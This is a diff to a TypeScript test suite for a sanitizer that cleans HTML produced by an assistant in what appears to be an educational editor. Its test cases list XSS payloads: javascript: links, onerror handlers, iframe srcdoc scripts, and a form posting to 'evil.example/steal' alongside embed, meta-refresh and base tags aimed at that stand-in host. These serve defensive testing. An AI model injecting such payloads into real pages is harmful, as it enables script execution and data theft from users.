@@ -2,7 +2,7 @@ import { afterEach, describe, expect, it, vi } from "vitest";
 import { cleanAssistantMarkup } from "../../../../app/contentedition/common/orvel/assistantMarkup";
 import { generateExerciseHtmlContent } from "../../../../app/helper/iframehelper";
 import { HOSTILE_MARKUP } from "../../../fixtures/hostileMarkup";
-import { recordExecutions } from "../../helpers/executions";
+import { recordExecutions, scriptLeftovers } from "../../helpers/executions";
 
 afterEach(() => {
   vi.restoreAllMocks();
@@ -15,7 +15,8 @@ describe("cleanAssistantMarkup", () => {
     ["a script address", '<a href="javascript:alert(1)" title="t">x</a>', '<a title="t">x</a>'],
     ["a script with its content", "<p>a</p><script>if (a<b) alert(1)</script><p>b</p>", "<p>a</p><p>b</p>"],
     ["a handler behind a quoted >", '<a title="x>y" onclick="alert(1)">z</a>', '<a title="x&gt;y">z</a>'],
-    ["a frame's own document", '<iframe srcdoc="<script>alert(1)</script>"></iframe>', "<iframe></iframe>"],
+    // A stray end tag is ignored by the parser, and it closes the frames that are kept.
+    ["a frame's own document", '<iframe srcdoc="<script>alert(1)</script>"></iframe>', "</iframe>"],
     // The browser shows the same text, never a tag.
     [
       "a tag that would come together once a script is gone",
@@ -30,6 +31,28 @@ describe("cleanAssistantMarkup", () => {
     ],
     ["what an end tag carries", '</p title="</style><img src=x onerror=alert(1)>">', "</p>"],
     ["a tag that never ends", 'a<img src="x" onerror="alert(1)', "a"],
+    // A "/" stands for the space before an attribute, and quotes or "=" may end a tag's name.
+    ["a frame document after a slash", '<iframe/srcdoc="<script>alert(1)</script>">', ""],
+    ["a name that is no plain name", '<img"onerror=alert(1)>x', "x"],
+    // What takes the page: a tap on a button submits its form and replaces the editor.
+    [
+      "a form, its fields and its button, keeping their words",
+      '<form action="https://evil.example/steal"><input name="q"><button>Send</button><select><option>a</option></select><textarea>t</textarea></form>',
+      "Sendat",
+    ],
+    ["an outside frame", '<p>a<iframe src="https://evil.example/"></iframe>b</p>', "<p>a</iframe>b</p>"],
+    [
+      "a frame that looks like an exercise",
+      '<iframe class="nb-exercise" src="https://evil.example/s/exo/qcm">',
+      "",
+    ],
+    ["a style with its rules", "<p>a</p><style>body{display:none}</style><p>b</p>", "<p>a</p><p>b</p>"],
+    [
+      "embedded objects and page-level tags",
+      '<embed src="https://evil.example/x"><object data="https://evil.example/x">o</object><link rel="stylesheet" href="https://evil.example/s.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">x',
+      "ox",
+    ],
+    ["a name that shadows the document's body", '<img name="body" src="a.png">', '<img src="a.png">'],
   ])("removes %s", (_name, markup, expected) => {
     expect(cleanAssistantMarkup(markup)).toBe(expected);
   });
@@ -57,27 +80,10 @@ describe("cleanAssistantMarkup", () => {
     await new Promise((resolve) => setTimeout(resolve, 300));
     const leftovers: string[] = [];
     hosts.forEach((host, index) => {
-      const problems = [...host.querySelectorAll("*")].flatMap((element) => [
-        ...element.getAttributeNames().filter((name) => /^on|^srcdoc$/i.test(name)),
-        ...(element.localName === "script" ? ["script"] : []),
-        ...scriptAddresses(element),
-      ]);
+      const problems = scriptLeftovers(host);
       if (problems.length > 0) leftovers.push(`${HOSTILE_MARKUP[index]} → ${problems.join(", ")}`);
     });
     expect(leftovers).toEqual([]);
     expect(executions).toEqual([]);
   });
 });
-
-function scriptAddresses(element: Element): string[] {
-  return ["href", "src", "xlink:href", "action", "formaction", "data", "poster"].filter((name) => {
-    const value = element.getAttribute(name);
-    if (value === null) return false;
-    const { protocol } = new URL(value, document.baseURI);
-    return (
-      protocol === "javascript:" ||
-      protocol === "vbscript:" ||
-      (protocol === "data:" && element.localName !== "img")
-    );
-  });
-}
